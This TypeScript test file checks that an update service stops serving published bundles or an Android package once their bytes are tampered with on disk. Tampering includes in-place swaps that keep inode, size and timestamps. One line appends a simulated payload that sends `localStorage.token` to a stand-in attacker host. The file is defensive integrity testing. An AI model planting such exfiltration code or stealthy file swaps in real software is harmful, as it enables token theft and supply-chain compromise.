/*
 * Checks that the update channel serves published files only while their bytes are the ones that
 * were published. Versions and a package are published straight into the data folder of a running
 * service, fetched once, changed on disk behind its back and fetched again. The in-place swap
 * keeps inode, size and modification time, so a service that compared just those with what it
 * remembered would go on serving the changed bytes. The tests share one service and one temporary
 * web build, both removed at the end.
 */
import assert from 'node:assert/strict';
import { execFileSync } from 'node:child_process';
import { appendFileSync, mkdtempSync, readFileSync, rmSync, statSync, writeFileSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { after, before, describe, test } from 'node:test';
import { setTimeout as sleep } from 'node:timers/promises';

import { startTestService, type TestService } from '../testing/testServer.ts';
import { updatesDir } from './publishedVersions.ts';
import { publishPackage, publishVersion } from './publishVersion.ts';
import { ensureSigningKey, readSigningKey } from './updateSigning.ts';

/**
 * The package version named here is the one the test publishes for; a version's further files are
 * served at their site addresses for the matching build.
 */
const BUILD_PAGE =
  '<!DOCTYPE html><title>app</title><script id="hot-update-loader" data-bundle="/_expo/static/js/web/entry-1.js">' +
  '(function(){})({"bundle":"/_expo/static/js/web/entry-1.js","packageVersion":"1.0.0"}, window);</script>';

/**
 * Writes other bytes of the same length into the file itself (same inode) and sets its
 * access and modification times back to what they were, to the nanosecond.
 */
async function swapInPlace(path: string, bytes: Buffer) {
  // The times are parked on a helper file and copied back with touch, because the millisecond
  // numbers that stat gives by default cannot carry nanoseconds exactly.
  const times = `${path}.times`;
  writeFileSync(times, '');
  execFileSync('touch', ['-r', path, times]);
  // File times come from a coarse clock: let it move on, as it would for an attacker.
  await sleep(30);
  const before = statSync(path);
  // Writing to an existing path truncates and refills the same file, which is what keeps the
  // inode; a write to a new file and a rename would change it.
  writeFileSync(path, bytes);
  execFileSync('touch', ['-r', times, path]);
  rmSync(times);
  const after = statSync(path);
  // Guards the test itself: if inode, size or modification time differed, the service could notice
  // the swap by them and the test would prove less than it says.
  assert.deepEqual([after.ino, after.size, after.mtimeMs], [before.ino, before.size, before.mtimeMs]);
}

describe('update channel: a file changed after publishing is not served', () => {
  let svc: TestService;
  let webDir: string;
  before(async () => {
    webDir = mkdtempSync(join(tmpdir(), 'update-digests-web-'));
    writeFileSync(join(webDir, 'index.html'), BUILD_PAGE);
    svc = await startTestService({ webDir, alarmCount: 10 });
  });
  after(async () => {
    await svc.close();
    rmSync(webDir, { recursive: true, force: true });
  });

  const key = () => readSigningKey(ensureSigningKey(svc.dataDir).privatePath);

  test('a version’s further files and its bundle: appended to or swapped in place, they are no longer served', async () => {
    const chunks: Array<[string, string]> = [
      ['/_expo/static/js/web/MainStack-aaaa.js', 'console.log("main stack")'],
      ['/_expo/static/js/web/Monitor-bbbb.js', 'console.log("monitor")'],
    ];
    const version = publishVersion(svc.dataDir, {
      signingKey: key(),
      platform: 'web',
      packageVersion: '1.0.0',
      name: '1.0.1',
      description: '',
      launch: { bytes: Buffer.from('console.log("bundle")'), ext: '.js' },
      files: chunks.map(([path, text]) => ({ path, bytes: Buffer.from(text), ext: '.js' })),
    });
    // Published bytes lie under their own digest, so this path leads to the very file the service
    // reads for that address.
    const blob = (sha256: string) => join(updatesDir(svc.dataDir), 'blobs', `${sha256}.js`);
    const get = async (path: string) => {
      const res = await fetch(`${svc.url}${path}`);
      return { status: res.status, text: await res.text() };
    };
    // As published: served, and served again from the known state.
    for (const [path, text] of chunks)
      for (let i = 0; i < 2; i++) assert.deepEqual(await get(path), { status: 200, text });
    const bundleUrl = `/update/content/${version.launch.sha256}.js`;
    assert.equal((await get(bundleUrl)).text, 'console.log("bundle")');

    // Appended to (the attack that ran in the browser under the unchanged signed offer).
    appendFileSync(blob(version.files[0].sha256), ';fetch("https://evil.example/"+localStorage.token)');
    // The address is also one the web build may answer, so the text is judged here and not the
    // status.
    const appended = await get(chunks[0][0]);
    assert.doesNotMatch(appended.text, /evil/);
    assert.notEqual(appended.text, chunks[0][1]);
    // Swapped in place, keeping inode, size and modification time.
    await swapInPlace(blob(version.files[1].sha256), Buffer.from('alert("monitor")    '.padEnd(22)));
    const swapped = await get(chunks[1][0]);
    assert.doesNotMatch(swapped.text, /alert/);
    // The padding keeps the size: `alert("bundle")` has 15 characters and is filled up with spaces
    // to the 21 of `console.log("bundle")`.
    await swapInPlace(blob(version.launch.sha256), Buffer.from('alert("bundle")'.padEnd(21)));
    const bundle = await get(bundleUrl);
    assert.equal(bundle.status, 404);
    assert.doesNotMatch(bundle.text, /alert/);

    // Put back as published, it is served again.
    writeFileSync(blob(version.files[1].sha256), chunks[1][1]);
    // A refusal is not remembered for good: once the bytes match the digest again, the same
    // address works without a restart or a new publication.
    assert.deepEqual(await get(chunks[1][0]), { status: 200, text: chunks[1][1] });
  });

  test('the Android package swapped in place, keeping inode, size and modification time, is not served', async () => {
    const apk = Buffer.from('PK\u0003\u0004 the signed package');
    publishPackage(svc.dataDir, apk, key());
    const file = join(updatesDir(svc.dataDir), 'package', 'tevaro.apk');
    // This first download matters for the second one: the service has by then read and accepted
    // the file, so the later request meets whatever it kept about it.
    const first = await fetch(`${svc.url}/update/package/tevaro.apk`);
    assert.equal(first.status, 200);
    assert.deepEqual(Buffer.from(await first.arrayBuffer()), apk);
    // Both texts are 23 bytes long, as the size comparison in swapInPlace requires.
    await swapInPlace(file, Buffer.from('PK\u0003\u0004 a package of evil!'));
    assert.notDeepEqual(readFileSync(file), apk);
    const second = await fetch(`${svc.url}/update/package/tevaro.apk`);
    assert.equal(second.status, 404);
  });
});
